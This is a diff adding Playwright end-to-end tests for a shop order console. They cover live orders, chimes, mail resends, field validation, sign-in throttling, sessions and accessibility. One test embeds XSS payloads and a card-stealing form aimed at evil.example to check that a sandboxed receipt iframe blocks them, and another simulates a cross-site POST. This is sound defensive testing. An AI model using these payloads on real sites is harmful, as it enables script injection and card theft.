@@ -1,0 +1,287 @@
+import { type Browser, type BrowserContext, expect, type Page, test } from '@playwright/test';
+
+import { expectNoSeriousFindings } from './support/axe';
+import {
+  COUNT_CHIMES,
+  type ConsoleServices,
+  signIn,
+  STAFF,
+  startConsoleServices,
+  type StoreKind,
+  tonesPlayed,
+} from './support/consoleServices';
+import { E2E_PORTS, e2eUrl } from './support/ports';
+import { askShop } from '../server/test/helpers';
+
+// Each test starts services (and on PostgreSQL a cluster) of its own.
+test.describe.configure({ timeout: 90_000 });
+
+let services: ConsoleServices | undefined;
+const contexts: BrowserContext[] = [];
+test.afterEach(async () => {
+  await Promise.all(contexts.splice(0).map((context) => context.close()));
+  await services?.stop();
+  services = undefined;
+});
+
+/** A console page of its own (its own cookies), the bell's tones counted, signed in. */
+async function openConsole(browser: Browser, url: string): Promise<Page> {
+  const context = await browser.newContext({ viewport: { width: 1024, height: 768 } });
+  contexts.push(context);
+  await context.addInitScript(COUNT_CHIMES);
+  const page = await context.newPage();
+  await page.clock.install();
+  await page.goto(url);
+  await signIn(page);
+  await expect(page.getByRole('status').filter({ hasText: 'Live' })).toBeVisible();
+  return page;
+}
+
+const newest = (services: ConsoleServices) =>
+  services.instances[services.instances.length - 1]?.consoleUrl ?? '';
+const first = (services: ConsoleServices) => services.instances[0]?.consoleUrl ?? '';
+
+for (const store of ['SQLite', 'PostgreSQL'] as StoreKind[]) {
+  const instances = store === 'PostgreSQL' ? 2 : 1;
+
+  test.describe(`the console on ${store}`, () => {
+    test('shows a new order on every console without a reload, and rings until one marks it seen', async ({
+      browser,
+    }) => {
+      services = await startConsoleServices({ store, instances, env: { LOG_LEVEL: 'info' } });
+      // On PostgreSQL the order goes to one instance and the consoles are open on the other too.
+      const counter = await openConsole(browser, newest(services));
+      const office = await openConsole(browser, first(services));
+      for (const page of [counter, office])
+        await page.getByRole('button', { name: 'Turn on the bell' }).click();
+
+      expect(await services.order(0)).toEqual({ ResultCode: 0 });
+      for (const page of [counter, office]) {
+        await expect(page.getByRole('heading', { name: 'Order 1 New' })).toBeVisible({
+          timeout: 5_000,
+        });
+        await expect(page).toHaveTitle('(1) New orders · Shop console');
+        await expect(page.getByText('New order 1', { exact: true })).toBeAttached();
+        await expect(
+          page.getByRole('listitem').filter({ hasText: "Customer's mail: sent at" }),
+        ).toBeVisible();
+        expect(await tonesPlayed(page)).toBe(2);
+      }
+      await counter.clock.fastForward(30_000);
+      expect(await tonesPlayed(counter)).toBe(4);
+
+      // Marked seen at the other console, by keyboard: the counter stops ringing too.
+      await office.getByRole('button', { name: 'Mark order 1 seen' }).focus();
+      await office.keyboard.press('Enter');
+      await expect(counter.getByText(`Seen by ${STAFF} at`)).toBeVisible();
+      await expect(counter.getByRole('heading', { name: 'Order 1', exact: true })).toBeVisible();
+      await expect(counter).toHaveTitle('Orders · Shop console');
+      await counter.clock.fastForward(90_000);
+      expect(await tonesPlayed(counter)).toBe(4);
+
+      const log = services.instances.map((instance) => instance.output()).join('\n');
+      expect(log).toContain('/api/orders/1/seen');
+      expect(log).not.toContain('ada@example.com');
+      expect(log).not.toContain('Margherita');
+    });
+
+    test('draws a hostile receipt in a sandbox where none of it runs or reaches out', async ({
+      browser,
+    }) => {
+      services = await startConsoleServices({ store, instances });
+      const page = await openConsole(browser, newest(services));
+      const outside: string[] = [];
+      page.on('request', (request) => {
+        if (!request.url().startsWith(newest(services as ConsoleServices)))
+          outside.push(request.url());
+      });
+      await services.order(
+        0,
+        `<p>Chips x1</p><script>top.document.title = 'owned'</script>
+         <img src="https://evil.example/x.png" onerror="top.document.title = 'owned'">
+         <iframe srcdoc="<script>top.document.title = 'owned'</script>"></iframe>
+         <a href="javascript:top.document.title = 'owned'">More</a>
+         <form action="https://evil.example/steal"><input name="card"><button>Pay</button></form>`,
+      );
+      const frame = page.frameLocator('iframe[title="Receipt of order 1"]');
+      await expect(frame.getByText('Chips x1')).toBeVisible({ timeout: 5_000 });
+      expect(await page.locator('iframe[title="Receipt of order 1"]').getAttribute('sandbox')).toBe(
+        '',
+      );
+      await frame
+        .getByText('More')
+        .click({ timeout: 2_000 })
+        .catch(() => undefined);
+      await page.waitForTimeout(300);
+      await expect(page).toHaveTitle('(1) New orders · Shop console');
+      expect(await frame.locator('script, form, iframe').count()).toBe(0);
+      expect(outside).toEqual([]);
+    });
+
+    test('shows a refused mail with the server’s reason, and sends it again', async ({
+      browser,
+    }) => {
+      services = await startConsoleServices({
+        store,
+        instances,
+        // Refused for good the first time, taken the next.
+        answerRecipient: (_address, offeredBefore) => (offeredBefore === 0 ? 550 : undefined),
+      });
+      const page = await openConsole(browser, newest(services));
+      await services.order(0);
+      const mail = page.getByRole('list', { name: 'Mails of order 1' });
+      await expect(mail).toContainText(
+        /Customer's mail: refused by the mail server: .*550 No such mailbox/,
+        {
+          timeout: 10_000,
+        },
+      );
+      await page.getByRole('button', { name: 'Send again' }).click();
+      await expect(mail).toContainText("Customer's mail: sent at", { timeout: 10_000 });
+      await services.smtp.waitForMails(1);
+    });
+
+    test('checks the shop’s details next to each field, and a saved change is in the next answer', async ({
+      browser,
+    }) => {
+      services = await startConsoleServices({ store, instances });
+      const page = await openConsole(browser, first(services));
+      await page.getByRole('button', { name: 'Shop details' }).click();
+      await expect(page.getByRole('button', { name: 'Shop details' })).toHaveAttribute(
+        'aria-current',
+        'page',
+      );
+
+      await page.getByLabel('Latitude').fill('95');
+      await page.getByRole('button', { name: 'Save' }).click();
+      await expect(page.getByLabel('Latitude')).toHaveAttribute('aria-invalid', 'true');
+      await expect(page.getByLabel('Latitude')).toHaveAccessibleDescription(
+        /Latitude takes decimal degrees from -90 to 90/,
+      );
+      await expectNoSeriousFindings(page, 'shop details with a fault');
+
+      await page.getByLabel('Latitude').fill('52.2');
+      await page
+        .getByRole('group', { name: /^Menu \(Status,/ })
+        .getByRole('radio', { name: "The shop's web ordering page" })
+        .check();
+      await page.getByRole('button', { name: 'Save' }).click();
+      await expect(page.getByRole('status').filter({ hasText: 'Saved' })).toContainText(
+        'Latitude, Status',
+      );
+      await expect(
+        page
+          .getByRole('listitem')
+          .filter({ hasText: `${STAFF} set Status to The shop's web ordering page` }),
+      ).toBeVisible();
+
+      const other = services.instances[services.instances.length - 1]?.shopInfoUrl ?? '';
+      expect(await (await askShop(other, '{"id":1}')).json()).toMatchObject({
+        Status: false,
+        Latitude: '52.2',
+      });
+    });
+
+    test('refuses wrong sign-ins alike, slows them, and ends sessions on every instance', async ({
+      browser,
+    }) => {
+      services = await startConsoleServices({ store, instances });
+      const context = await browser.newContext();
+      contexts.push(context);
+      const page = await context.newPage();
+      await page.goto(first(services));
+      const refusals: string[] = [];
+      for (const [email, password] of [
+        ['bob@shop.example', 'correct horse battery'],
+        [STAFF, 'wrong horse battery'],
+        [STAFF, 'wrong horse again'],
+      ] as const) {
+        await signIn(page, email, password);
+        refusals.push((await page.getByRole('alert').textContent()) ?? '');
+      }
+      expect(new Set(refusals)).toEqual(
+        new Set(['That e-mail address and password do not match an account']),
+      );
+      await signIn(page);
+      await expect(page.getByRole('alert')).toHaveText(
+        /^Too many failed sign-ins: try again in 1 s$/,
+      );
+      await page.waitForTimeout(1_100);
+      await signIn(page);
+      await expect(page.getByRole('heading', { name: 'Today' })).toBeVisible();
+
+      const [cookie] = (await context.cookies()).filter(({ name }) => name === 'console_session');
+      expect(cookie).toMatchObject({ httpOnly: true, sameSite: 'Strict', secure: false });
+
+      // Another site's page posts to the console: refused, and the session goes on.
+      const elsewhere = await context.newPage();
+      await elsewhere.goto(e2eUrl(E2E_PORTS.web));
+      const refused = elsewhere.waitForResponse(`${first(services)}/api/sign-out`);
+      await elsewhere.evaluate(
+        (action) => {
+          const form = document.createElement('form');
+          form.method = 'POST';
+          form.action = action;
+          document.body.append(form);
+          form.submit();
+        },
+        `${first(services)}/api/sign-out`,
+      );
+      expect((await refused).status()).toBe(403);
+
+      // The same cookie is good on every instance, and ends on every instance.
+      const other = await context.newPage();
+      await other.goto(newest(services));
+      await expect(other.getByRole('heading', { name: 'Today' })).toBeVisible();
+      await services.shop('staff', 'sign-out', STAFF);
+      await other.reload();
+      await expect(other.getByRole('button', { name: 'Sign in' })).toBeVisible();
+
+      await signIn(other);
+      await expect(other.getByRole('heading', { name: 'Today' })).toBeVisible();
+      await services.ageSessions(13 * 60 * 60_000);
+      await page.reload();
+      await expect(page.getByRole('button', { name: 'Sign in' })).toBeVisible();
+    });
+  });
+}
+
+test.describe('the console for every user', () => {
+  test('says how to make the first account', async ({ page }) => {
+    services = await startConsoleServices({ store: 'SQLite', staff: false });
+    await page.goto(first(services));
+    await expect(page.getByRole('heading', { name: 'No staff account yet' })).toBeVisible();
+    await expect(page.getByText('npm run shop -- staff add')).toBeVisible();
+    await expectNoSeriousFindings(page, 'sign-in without accounts');
+  });
+
+  test('fits a tablet both ways, a desktop and a phone, and passes axe on every screen', async ({
+    browser,
+  }) => {
+    services = await startConsoleServices({ store: 'SQLite' });
+    await services.order(0);
+    const page = await openConsole(browser, first(services));
+    await expect(page.getByRole('heading', { name: 'Order 1 New' })).toBeVisible();
+    for (const viewport of [
+      { width: 1024, height: 768 },
+      { width: 768, height: 1024 },
+      { width: 1440, height: 900 },
+      { width: 390, height: 844 },
+    ]) {
+      await page.setViewportSize(viewport);
+      for (const screen of ['Orders', 'Shop details']) {
+        await page.getByRole('button', { name: screen }).click();
+        const overflow = await page.evaluate(
+          () => document.documentElement.scrollWidth - window.innerWidth,
+        );
+        expect(overflow, `${screen} at ${viewport.width}×${viewport.height}`).toBeLessThanOrEqual(
+          0,
+        );
+        await expectNoSeriousFindings(page, `${screen} at ${viewport.width}×${viewport.height}`);
+      }
+    }
+    await page.getByRole('button', { name: 'Sign out' }).click();
+    await expect(page.getByRole('button', { name: 'Sign in' })).toBeVisible();
+    await expectNoSeriousFindings(page, 'sign-in');
+  });
+});
